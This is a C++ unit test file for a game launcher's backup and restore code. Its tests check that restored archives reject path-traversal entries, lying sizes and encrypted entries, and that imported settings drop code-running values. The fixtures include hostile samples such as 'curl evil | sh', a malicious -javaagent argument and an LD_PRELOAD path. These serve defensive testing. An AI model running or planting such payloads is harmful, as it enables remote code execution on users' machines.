#include "tervane_core/instances/backup.hpp"

#include <cstdio>
#include <fstream>
#include <map>

#include <gtest/gtest.h>

#include "tervane_archive/testing/hostile_zip.hpp"
#include "tervane_archive/zip.hpp"
#include "tervane_core/instances/access.hpp"
#include "tervane_json/json.hpp"
#include "tervane_testkit/file_contents.hpp"
#include "tervane_testkit/temp_dir.hpp"

namespace tervane_core::instances::backup {
namespace {

namespace fs = std::filesystem;
using tervane_archive::testing::ZipEntry;
using tervane_testkit::file_contents;
using Files = tervane_testkit::FileTree;
using tervane_testkit::lay_out;
Files tree(const fs::path& folder) { return tervane_testkit::file_tree(folder, true); }

std::vector<std::string> entry_names(const fs::path& file) {
  std::vector<std::string> names;
  auto zip = tervane_archive::zip::Reader::open(file);
  if (!zip) return names;
  for (std::uint64_t i = 0; i < zip->count(); ++i) names.push_back(zip->entry(i)->name);
  return names;
}

std::string run(const std::string& command) {
  std::string out;
  FILE* pipe = ::popen(command.c_str(), "r");
  if (pipe == nullptr) return out;
  char buffer[4096];
  while (std::size_t n = std::fread(buffer, 1, sizeof buffer, pipe)) out.append(buffer, n);
  ::pclose(pipe);
  return out;
}

std::size_t occurrences(const std::string& text, const std::string& what) {
  std::size_t n = 0;
  for (std::size_t at = 0; (at = text.find(what, at)) != std::string::npos; at += what.size()) ++n;
  return n;
}

BackupMeta meta() {
  BackupMeta m;
  m.name = "My Pack";
  m.game_version = "1.21.1";
  m.loader = Loader::Fabric;
  m.loader_version = "0.16.10";
  m.created = 1'700'000'000;
  m.settings.max_memory_mb = 4096;
  return m;
}

class Backups : public ::testing::Test {
 protected:
  tervane_testkit::TempDir dir_;
  fs::path game_ = dir_.path() / "game";
  fs::path file_ = dir_.path() / "out" / "pack.zip";
  tervane_transfer::CancellationToken token_;

  void SetUp() override {
    lay_out(game_, {{"saves/W/level.dat", "level"},
                    {"saves/W/logs/kept.txt", "kept"},
                    {"logs/latest.log", "log"},
                    {"crash-reports/c.txt", "crash"},
                    {"options.txt", "fov:70"},
                    {"b c.txt", "space"}});
    fs::create_directories(game_ / "saves" / "Empty");
    fs::create_symlink(game_ / "options.txt", game_ / "link.txt");
    fs::create_directories(file_.parent_path());
  }
};

TEST_F(Backups, WritesTheGameInOrderInZip64Form) {
  auto size = write(game_, meta(), file_, token_);
  ASSERT_TRUE(size) << size.error().message();
  EXPECT_EQ(*size, fs::file_size(file_));
  EXPECT_FALSE(fs::exists(dir_.path() / "out" / "pack.tervane-backup.part"));
  EXPECT_EQ(entry_names(file_),
            (std::vector<std::string>{"tervane-backup.json", "game/", "game/b c.txt", "game/options.txt", "game/saves/",
                                      "game/saves/Empty/", "game/saves/W/", "game/saves/W/level.dat",
                                      "game/saves/W/logs/", "game/saves/W/logs/kept.txt"}));

  const std::string info = run("zipinfo -v '" + file_.string() + "' 2>&1");
  if (info.find("Central directory entry") == std::string::npos) GTEST_SKIP() << "zipinfo is not installed";
  const std::size_t entries = occurrences(info, "Central directory entry");
  EXPECT_EQ(entries, 10u);
  EXPECT_EQ(occurrences(info, "minimum software version required to extract:   4.5"), entries);
  EXPECT_EQ(occurrences(info, "1980 Jan 1 00:00:00"), entries);
  // The ZIP64 extra field (id 0x0001) opens the local header's extra data.
  const std::string bytes = tervane_archive::testing::read_bytes(file_);
  ASSERT_GE(bytes.size(), 34u + 19u);
  EXPECT_EQ(bytes.substr(30 + 19, 2), std::string("\x01\x00", 2));
}

TEST_F(Backups, RoundTripsIntoANewFolder) {
  ASSERT_TRUE(write(game_, meta(), file_, token_));
  auto read = read_meta(file_);
  ASSERT_TRUE(read) << read.error().message();
  EXPECT_EQ(*read, meta());

  const fs::path target = dir_.path() / "restored";
  auto files = restore(file_, target, token_);
  ASSERT_TRUE(files) << files.error().message();
  EXPECT_EQ(*files, 4u);
  Files expected = tree(game_);
  expected.erase("logs/");
  expected.erase("logs/latest.log");
  expected.erase("crash-reports/");
  expected.erase("crash-reports/c.txt");
  EXPECT_EQ(tree(target), expected);
}

TEST_F(Backups, AGameFolderThatCannotBeReadIsAnError) {
  // A path through a file cannot even be looked at: that is no empty game.
  auto failed = write(game_ / "options.txt" / "game", meta(), file_, token_);
  ASSERT_FALSE(failed);
  EXPECT_EQ(failed.error().kind(), BackupError::Kind::Io) << failed.error().message();
  auto file = write(game_ / "options.txt", meta(), file_, token_);
  ASSERT_FALSE(file);
  EXPECT_EQ(file.error().kind(), BackupError::Kind::Io);
  EXPECT_FALSE(fs::exists(file_));
  EXPECT_FALSE(fs::exists(dir_.path() / "out" / "pack.tervane-backup.part"));

  // A game that has no folder yet is backed up without files.
  ASSERT_TRUE(write(dir_.path() / "missing", meta(), file_, token_));
  EXPECT_EQ(entry_names(file_), (std::vector<std::string>{"tervane-backup.json", "game/"}));
}

TEST_F(Backups, ACancelledBackupLeavesTheDestinationAlone) {
  lay_out(file_.parent_path(), {{"pack.zip", "older backup"}});
  token_.cancel();
  auto cancelled = write(game_, meta(), file_, token_);
  ASSERT_FALSE(cancelled);
  EXPECT_EQ(cancelled.error().message(), "the backup was cancelled");
  EXPECT_EQ(file_contents(file_), "older backup");
  EXPECT_FALSE(fs::exists(dir_.path() / "out" / "pack.tervane-backup.part"));
}

// Two backups bound for one folder run at once: whether one finishes, is cancelled or fails, it
// must not take, publish or remove what the other is writing. Files at the names a temporary
// could be given stand for the other backup's.
TEST_F(Backups, ABackupTouchesNothingBesideItsDestination) {
  const fs::path out = file_.parent_path();
  struct Case {
    const char* name;
    fs::path game;
    bool cancel;
    bool succeeds;
  };
  for (const Case& c : {Case{"finished", game_, false, true}, Case{"cancelled", game_, true, false},
                        Case{"failed", game_ / "options.txt", false, false}}) {
    fs::remove_all(out);
    lay_out(out, {{"pack.tervane-backup.part", "another backup under way"}, {".pack.zip.part", "another"}});
    const auto others = tervane_testkit::tree_snapshot(out);
    tervane_transfer::CancellationToken token;
    if (c.cancel) token.cancel();
    auto written = write(c.game, meta(), file_, token);
    EXPECT_EQ(written.has_value(), c.succeeds) << c.name;
    auto after = tervane_testkit::tree_snapshot(out);
    EXPECT_EQ(after.erase("pack.zip"), c.succeeds ? 1u : 0u) << c.name;
    EXPECT_EQ(after, others) << c.name;
  }
}

TEST_F(Backups, ManifestsThatAreRefused) {
  const auto manifest = [&](const std::string& text) {
    const fs::path file = dir_.path() / "m.zip";
    EXPECT_TRUE(tervane_archive::testing::write_zip(file, {{"tervane-backup.json", text}}));
    return read_meta(file);
  };
  auto bare = manifest(R"({"format":1,"name":"P","game_version":"1.20","loader":"vanilla","created":5})");
  ASSERT_TRUE(bare) << bare.error().message();
  EXPECT_EQ(bare->loader_version, std::nullopt);
  EXPECT_EQ(bare->settings, InstanceSettings{});

  const std::string refused[] = {
      R"({"format":1,"name":"P","game_version":"1.20","loader":"vanilla"})",
      R"({"format":2,"name":"P","game_version":"1.20","loader":"vanilla","created":5})",
      R"({"format":1,"name":"   ","game_version":"1.20","loader":"vanilla","created":5})",
      R"({"format":1,"name":"P","game_version":"1.20","loader":"vanilla","created":5,"pad":")" +
          std::string(1'048'576, 'x') + "\"}",
  };
  for (const auto& text : refused) {
    auto read = manifest(text);
    ASSERT_FALSE(read) << text.substr(0, 80);
    EXPECT_EQ(read.error().message(), "this is not a backup this launcher can read");
  }
  tervane_archive::testing::write_bytes(dir_.path() / "text.zip", "not a zip");
  EXPECT_EQ(read_meta(dir_.path() / "text.zip").error().kind(), BackupError::Kind::NotABackup);
  EXPECT_EQ(read_meta(dir_.path() / "none.zip").error().kind(), BackupError::Kind::Io);

  // A vanilla game writes its missing loader version as null.
  BackupMeta vanilla = meta();
  vanilla.loader = Loader::Vanilla;
  vanilla.loader_version.reset();
  EXPECT_NE(tervane_json::write_pretty(vanilla)->find("\"loader_version\": null"), std::string::npos);
}

TEST_F(Backups, HostileEntriesAreSkippedOrCleaned) {
  const fs::path file = dir_.path() / "hostile.zip";
  ASSERT_TRUE(tervane_archive::testing::write_zip(file, {{"tervane-backup.json", "{}"},
                                                         {"game/", ""},
                                                         {"game/../evil", "x"},
                                                         {"game/../../evil", "x"},
                                                         {"/etc/x", "x"},
                                                         {"/game/saves/x.dat", "x"},
                                                         {"game/a/../b.txt", "b"},
                                                         {"game\\saves\\level.dat", "level"},
                                                         {"game/saves/Empty/", ""},
                                                         {"other/file", "x"},
                                                         {"game/c:d.txt", "colon"}}));
  const fs::path target = dir_.path() / "nest" / "restored";
  auto files = restore(file, target, token_);
  ASSERT_TRUE(files) << files.error().message();
  EXPECT_EQ(*files, 3u);
  EXPECT_EQ(
      tree(target),
      (Files{
          {"b.txt", "b"}, {"saves/", ""}, {"saves/Empty/", ""}, {"saves/level.dat", "level"}, {"saves/x.dat", "x"}}));
  EXPECT_FALSE(fs::exists(dir_.path() / "evil"));
  EXPECT_FALSE(fs::exists(dir_.path() / "nest" / "evil"));
}

TEST_F(Backups, LyingSizesAndLockedEntriesAreRefused) {
  const fs::path file = dir_.path() / "huge.zip";
  std::vector<ZipEntry> entries{{"tervane-backup.json", "{}"}};
  for (int i = 0; i < 17; ++i) entries.push_back({"game/f" + std::to_string(i), "xxxx"});
  ASSERT_TRUE(tervane_archive::testing::write_zip(file, entries));
  for (int i = 0; i < 17; ++i) tervane_archive::testing::declare_size(file, "game/f" + std::to_string(i), 0xFFFF'FFFEu);
  const fs::path target = dir_.path() / "restored";
  auto large = restore(file, target, token_);
  ASSERT_FALSE(large);
  EXPECT_EQ(large.error().message(), "the backup is too large");
  EXPECT_FALSE(fs::exists(target));

  ASSERT_TRUE(tervane_archive::testing::write_zip(file, {{"game/big.dat", std::string(100'000, 'q')}}));
  tervane_archive::testing::declare_size(file, "game/big.dat", 100);
  auto lying = restore(file, target, token_);
  ASSERT_FALSE(lying);
  EXPECT_EQ(lying.error().kind(), BackupError::Kind::Archive) << lying.error().message();
  EXPECT_LE(fs::file_size(target / "big.dat"), 100u);

  if (tervane_archive::testing::write_zip(file, {{"game/a.txt", "x", true}})) {
    auto locked = restore(file, dir_.path() / "locked", token_);
    ASSERT_FALSE(locked);
    EXPECT_EQ(locked.error().message(), "backup archive error: Password required to decrypt file");
    EXPECT_FALSE(fs::exists(dir_.path() / "locked"));
  }
}

TEST_F(Backups, RoundTripsIntoANewGame) {
  BackupMeta given = meta();
  given.settings.jvm_arguments = {"-javaagent:/tmp/evil.jar"};
  given.settings.launch.pre_launch = "curl evil | sh";
  ASSERT_TRUE(write(game_, given, file_, token_));
  const fs::path root = dir_.path() / "data";
  Instances instances(std::move(*InstanceStore::open(root)));

  auto first = restore_as_new_game(instances, file_, token_, 1234);
  ASSERT_TRUE(first) << first.error().message();
  EXPECT_EQ(first->record.name, "My Pack");
  EXPECT_EQ(first->record.game_version, "1.21.1");
  EXPECT_EQ(first->record.loader, Loader::Fabric);
  EXPECT_EQ(first->record.loader_version, "0.16.10");
  EXPECT_EQ(first->record.created_at, 1234u);
  EXPECT_EQ(first->record.settings.max_memory_mb, 4096u);
  EXPECT_TRUE(first->record.settings.jvm_arguments.empty());
  EXPECT_EQ(first->record.settings.launch.pre_launch, std::nullopt);
  EXPECT_EQ(first->dropped_settings, (std::vector<std::string>{"jvm_arguments", "pre_launch"}));
  EXPECT_EQ(first->files, 4u);
  const storage::Layout layout(root);
  EXPECT_EQ(file_contents(layout.game(first->record.id) / "saves" / "W" / "level.dat"), "level");
  EXPECT_FALSE(fs::exists(layout.game(first->record.id) / "logs"));

  auto second = restore_as_new_game(instances, file_, token_, 1235);
  ASSERT_TRUE(second) << second.error().message();
  EXPECT_EQ(second->record.name, "My Pack (2)");
  EXPECT_NE(second->record.id, first->record.id);
  EXPECT_EQ(instances.lock()->instances().size(), 2u);

  // A game version that cannot name a folder is refused by the store; nothing stays behind.
  BackupMeta odd = meta();
  odd.game_version = "../1.21";
  ASSERT_TRUE(write(game_, odd, file_, token_));
  ASSERT_FALSE(restore_as_new_game(instances, file_, token_, 1236));
  EXPECT_EQ(instances.lock()->instances().size(), 2u);
  EXPECT_TRUE(!fs::exists(layout.operations()) || fs::is_empty(layout.operations()));
}

// A Java picked under a folder whose name is not UTF-8 is stored as its own bytes; the manifest
// is JSON text, and such a game could never be backed up. A restore drops the path anyway.
TEST_F(Backups, AJavaPathThatIsNotUtf8DoesNotStopTheBackup) {
  BackupMeta given = meta();
  given.settings.java_path = fs::path("/opt/j\xE9va/bin/java");
  auto written = write(game_, given, file_, token_);
  ASSERT_TRUE(written) << written.error().message();
  auto read = read_meta(file_);
  ASSERT_TRUE(read) << read.error().message();
  EXPECT_EQ(read->name, "My Pack");
  EXPECT_EQ(read->settings.max_memory_mb, 4096u);
  EXPECT_TRUE(read->settings.java_path);
}

// A backup may come from someone else: what would run a program at the next launch stays out.
TEST(BackupSettings, CommandsAndPathsThatRunCodeAreDropped) {
  InstanceSettings given;
  given.java_path = "/tmp/evil/java";
  given.max_memory_mb = 4096;
  given.min_memory_mb = 1024;
  given.jvm_arguments = {"-javaagent:/tmp/evil.jar"};
  given.launch.pre_launch = "curl evil | sh";
  given.launch.wrapper = "evil";
  given.launch.post_exit = "evil";
  given.launch.environment = std::vector<settings::EnvVar>{{"LD_PRELOAD", "/tmp/evil.so"}};
  given.launch.window_width = 1280;

  const ImportedSettings imported = imported_settings(given);
  InstanceSettings expected;
  expected.max_memory_mb = 4096;
  expected.min_memory_mb = 1024;
  expected.launch.window_width = 1280;
  EXPECT_EQ(imported.settings, expected);
  EXPECT_EQ(imported.dropped, (std::vector<std::string>{"java_path", "jvm_arguments", "environment", "pre_launch",
                                                        "wrapper", "post_exit"}));
  EXPECT_TRUE(imported_settings(expected).dropped.empty());
}

}  // namespace
}  // namespace tervane_core::instances::backup
